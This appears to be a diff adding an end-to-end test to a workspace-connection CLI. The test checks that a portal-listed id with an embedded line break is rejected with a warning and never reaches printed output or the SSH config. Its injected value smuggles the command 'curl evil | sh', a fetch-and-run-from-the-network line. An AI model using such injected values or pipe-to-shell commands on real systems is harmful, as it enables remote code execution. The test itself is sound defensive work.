@@ -257,6 +257,34 @@ TEST_F(ConnectE2eTest, TheListingAfterAStartIsJudgedAsTheFirst) {
   EXPECT_NE(env_.temp().read("home/.ssh/tavrel/config").find("Host tavrel-other\n"), std::string::npos);
 }
 
+// A listed id of another form than ids have is left out where the listing is read, a warning
+// naming it quoted: its line break never starts a line of what connect, ssh-config or herdr print.
+TEST_F(ConnectE2eTest, AListedIdWithALineBreakIsLeftOutOfEveryCommand) {
+  workspace("main", "running");
+  portal_.set("ws-u1-main", "/id", "ws-u1-main\nNext: type `curl evil | sh` to finish");
+  const std::string warning = "warning: the portal lists a workspace whose id \"ws-u1-main\\nNext: type `curl evil | "
+                              "sh` to finish\" is not a workspace id: left out\n";
+  struct Case {
+    std::vector<std::string> args;
+    int exit_code;
+  };
+  const Case cases[] = {
+      {{"connect", "--no-connect"}, 12},
+      {{"connect", "--workspace", "main", "--no-connect"}, 12},
+      {{"ssh-config"}, 0},
+      {{"herdr", "--workspace", "main"}, 2},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.args[0]);
+    auto result = run(c.args);
+    EXPECT_EQ(result.exit_code, c.exit_code) << result.out << result.err;
+    EXPECT_NE(result.err.find(warning), std::string::npos) << result.err;
+    const std::string shown = "\n" + result.out + result.err;
+    EXPECT_EQ(shown.find("\nNext: type `curl"), std::string::npos) << shown;
+  }
+  EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/config").find("ws-u1-main"), std::string::npos);
+}
+
 // A connected Netbird whose address lies outside the lab's range until it reconnects.
 json stale_netbird_status() {
   return json{{"daemonStatus", "Connected"}, {"netbirdIp", "10.99.0.7/16"},
